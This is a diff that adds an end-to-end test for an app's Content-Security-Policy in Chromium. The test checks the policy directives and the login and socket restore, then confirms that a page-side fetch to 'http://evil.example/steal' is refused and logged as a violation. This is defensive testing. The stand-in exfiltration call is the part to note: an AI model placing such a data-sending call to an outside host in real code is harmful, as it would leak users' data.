@@ -165,6 +165,22 @@ describe('start-up in Chromium', () => {
     await app.close()
   })
 
+  it('runs under its Content-Security-Policy: the login restored and the socket open, a foreign host refused', async () => {
+    const id = '9150'
+    const token = addUser(h.gateway, { id, nickname: '赵子龙' })
+    setCommentNoticeCount(h.gateway.db, id, 0)
+    const app = await h.openApp({ storage: { token: storedToken(token), userinfo: { id, nickname: '赵子龙', headImgUrl: '' } } })
+    const policy = await app.page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
+    expect(policy).toContain("script-src 'self'")
+    expect(policy).toContain("object-src 'none'")
+    await expect.poll(() => h.gateway.hub.byUser.get(id)?.size ?? 0).toBe(1)
+    expect(await app.cspViolations()).toEqual([])
+    const outside = await app.page.evaluate(() => fetch('http://evil.example/steal').then(() => 'sent', () => 'refused'))
+    expect(outside).toBe('refused')
+    expect(await app.cspViolations()).toEqual(['connect-src http://evil.example/steal'])
+    await app.close()
+  })
+
   it('a launch link leaves the address once taken: a reload does not open the poster again', async () => {
     const app = await h.openApp({ path: '/?launch=' + encodeURIComponent('zmrx://poster?posterId=12') })
     await expect.poll(async () => (await pages(app)).at(-1)?.[0]).toBe(DETAIL)
